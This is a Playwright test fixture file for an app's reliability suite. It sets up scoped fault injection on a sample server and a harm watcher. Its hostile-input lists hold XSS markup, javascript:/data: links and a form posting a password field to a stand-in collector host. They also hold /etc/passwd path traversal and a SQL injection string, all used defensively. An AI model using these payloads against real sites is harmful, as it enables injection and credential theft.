import {
  test as base,
  expect,
  type APIRequestContext,
  type BrowserContext,
  type Page,
} from '@playwright/test';
import { controlHeaders } from '../support';

/**
 * What the reliability suite shares: the sample server's fault switches limited to one test's
 * page (the server is shared by the tests running beside it), the faults every road is tried
 * under, and the hostile inputs.
 */

/** The request header that names a test's scope of switches on the sample server. */
export const SCOPE_HEADER = 'x-fault-scope';

/** The request time limit the suite runs the app with: above a slow answer, so a hang ends sooner. */
export const TIME_LIMIT_MS = 8000;

/** A fault switch of the sample server (docserver/README.md); `regex` is its limited pattern. */
export interface Switch {
  match?: string;
  regex?: string;
  body?: string;
  delayMs?: number;
  status?: number;
  cut?: true;
  garble?: true;
  hang?: true;
  once?: boolean;
}

export interface JournalEntry {
  method: string;
  path: string;
  rawQuery: string;
  headers: Record<string, string | string[] | undefined>;
  body: string;
  status: number;
}

/** One test's switches and journal: only the requests of the pages it scoped. */
export class Scope {
  constructor(
    readonly id: string,
    private readonly request: APIRequestContext,
  ) {}

  /** Sends this scope's header with every request of the context's pages. */
  async bind(context: BrowserContext): Promise<void> {
    await context.setExtraHTTPHeaders({ ...controlHeaders(), [SCOPE_HEADER]: this.id });
  }

  async fault(sw: Switch): Promise<void> {
    const res = await this.request.post('/__control/faults', { data: { ...sw, scope: this.id } });
    expect(res.ok(), await res.text()).toBe(true);
  }

  async clear(): Promise<void> {
    await this.request.delete(`/__control/faults?scope=${encodeURIComponent(this.id)}`);
  }

  /** The requests this scope's pages made to the document server, oldest first. */
  async journal(): Promise<JournalEntry[]> {
    const all = (await (await this.request.get('/__control/journal')).json()) as JournalEntry[];
    return all.filter((e) => e.headers[SCOPE_HEADER] === this.id);
  }

  /** How many of those requests match: the address (path "?" raw query, decoded) or the body. */
  async sent(pattern: RegExp): Promise<number> {
    const decode = (s: string) => {
      try {
        return decodeURIComponent(s.replace(/\+/g, ' '));
      } catch {
        return s;
      }
    };
    return (await this.journal()).filter(
      (e) => pattern.test(decode(`${e.path}?${e.rawQuery}`)) || pattern.test(e.body),
    ).length;
  }

  /** The sample server's whole data, as it is now. */
  async state<T = Record<string, unknown>>(): Promise<T> {
    return (await (await this.request.get('/__control/state')).json()) as T;
  }
}

/** Gives a page the suite's request time limit (the settings file is rewritten on its way). */
export async function shortTimeLimit(target: Page | BrowserContext, ms = TIME_LIMIT_MS): Promise<void> {
  await target.route('**/settings.json', async (route) => {
    const res = await route.fetch();
    const settings = (await res.json()) as Record<string, unknown>;
    await route.fulfill({ response: res, json: { ...settings, requestTimeoutMs: ms } });
  });
}

/**
 * The suite's test: `scope` is bound to the test's `page` (its switches and journal are the
 * page's alone) and the page runs with the suite's request time limit. A context the test makes
 * itself gets the same with `scope.bind(context)` and `shortTimeLimit(context)`.
 */
export const test = base.extend<{ scope: Scope }>({
  scope: async ({ page, request }, use, testInfo) => {
    const scope = new Scope(`rel-${testInfo.testId}-${testInfo.retry}`, request);
    await scope.bind(page.context());
    await shortTimeLimit(page);
    await use(scope);
    await scope.clear();
  },
});

export { expect };

/** The faults every road is tried under. */
export type FaultName = 'slow' | 'http500' | 'cut' | 'garbled' | 'hang' | 'outOfOrder' | 'offline';

export const FAULTS: Record<FaultName, string> = {
  slow: 'a slow answer (5 s)',
  http500: 'an HTTP 500',
  cut: 'a cut answer',
  garbled: 'a garbled answer',
  hang: 'no answer until the time limit',
  outOfOrder: 'answers out of order',
  offline: 'the network away, then back',
};

export const FAULT_NAMES = Object.keys(FAULTS) as FaultName[];

/**
 * Puts `fault` on the requests of `page` whose address matches `regex`; the returned function
 * takes it away again (the network comes back). "Out of order": the first matching request is
 * answered 3 s late, so an answer to a later one arrives before it.
 */
export async function applyFault(
  scope: Scope,
  page: Page,
  fault: FaultName,
  regex: string,
): Promise<() => Promise<void>> {
  const sw: Record<Exclude<FaultName, 'offline'>, Switch> = {
    slow: { regex, delayMs: 5000 },
    http500: { regex, status: 500 },
    cut: { regex, cut: true },
    garbled: { regex, garble: true },
    hang: { regex, hang: true },
    outOfOrder: { regex, delayMs: 3000, once: true },
  };
  if (fault === 'offline') {
    await page.context().setOffline(true);
    return () => page.context().setOffline(false);
  }
  await scope.fault(sw[fault]);
  return () => scope.clear();
}

/** Whether a fault leaves the road's answer on its way (it arrives, only late or in another order). */
export const arrives = (fault: FaultName): boolean => fault === 'slow' || fault === 'outOfOrder';

const KB10 = 'Hosszú szöveg, long text. '.repeat(400);
const MB1 = 'x'.repeat(1024 * 1024);

/** Texts a server or a user may send: each must show as text (or be refused clearly), never act. */
export const HOSTILE_TEXTS: { name: string; text: string }[] = [
  {
    name: 'script and event-handler markup',
    text: '<script>window.__hacked=1</script><img src="x" onerror="window.__hacked=1"><b>Vastag</b>',
  },
  {
    name: 'styles that cover the page',
    text:
      '<style>body{display:none!important}</style>' +
      '<div style="position:fixed;inset:0;z-index:99999;background:red">Covered</div>',
  },
  { name: 'a javascript: link', text: '<a href="javascript:window.__hacked=1">Tap here</a>' },
  {
    name: 'a data: link',
    text: '<a href="data:text/html,&lt;script&gt;window.__hacked=1&lt;/script&gt;">Open</a>',
  },
  {
    name: 'a frame and a form',
    text:
      '<iframe src="https://collector.example/"></iframe>' +
      '<form action="https://collector.example/"><input name="password"><button>Send</button></form>',
  },
  { name: 'emoji', text: 'Ünnep 🎉 👩‍👩‍👧‍👦 🇭🇺 ✔️' },
  { name: 'right-to-left characters', text: '\u202Eevil.exe\u202C שלום مرحبا' },
  { name: 'zero-width characters', text: 'Ki\u200Bss\u200D An\uFEFFna\u2060' },
  { name: 'a 10 kB value', text: KB10 },
  { name: 'a 1 MB value', text: MB1 },
];

/** Links from server data or a scanned code that must never open as they stand. */
export const HOSTILE_LINKS = [
  'javascript:window.__hacked=1',
  ' JaVaScRiPt:window.__hacked=1',
  'data:text/html,<script>window.__hacked=1</script>',
  'vbscript:msgbox(1)',
  'file:///etc/passwd',
];

/** Texts a QR code, an invitation link or a push payload may carry. */
export const HOSTILE_CODES = [
  '',
  ':',
  '../../etc/passwd',
  '<img src=x onerror="window.__hacked=1">',
  '" OR "1"="1',
  'x'.repeat(10_000),
  '🎉:🎉',
  '\u202E3A37DFE702393E0FA6C8BBC2A299E490',
  ...HOSTILE_LINKS,
];

/**
 * Fails the test if the page ran anything a hostile input carried: a marker global set, a dialog
 * popped up or a second page opened. Call before the road; `check()` after it.
 */
export function watchForHarm(page: Page): { check(): Promise<void> } {
  const harm: string[] = [];
  page.on('dialog', (d) => {
    harm.push(`a dialog: ${d.message()}`);
    void d.dismiss();
  });
  page.context().on('page', (p) => harm.push(`a page opened: ${p.url()}`));
  return {
    async check() {
      expect(await page.evaluate(() => (window as { __hacked?: unknown }).__hacked)).toBeUndefined();
      expect(harm).toEqual([]);
    },
  };
}

/**
 * Rewrites the document server's answers whose address matches `pattern` on their way to the
 * page (for hostile server data the sample server does not hold). A request the page drops
 * meanwhile (a screen left, a request given up) is let go.
 */
export async function rewriteAnswers(
  page: Page,
  pattern: RegExp,
  change: (body: string, url: URL) => string,
): Promise<void> {
  await page.route(
    (url) => url.pathname.startsWith('/WL/') && pattern.test(decodeURIComponent(url.href)),
    async (route) => {
      let body: string;
      let res: Awaited<ReturnType<typeof route.fetch>>;
      try {
        res = await route.fetch();
        body = change(await res.text(), new URL(route.request().url()));
      } catch (e) {
        if (String(e).includes('disposed') || String(e).includes('closed')) return;
        throw e;
      }
      await route.fulfill({ response: res, body }).catch(() => undefined);
    },
  );
}
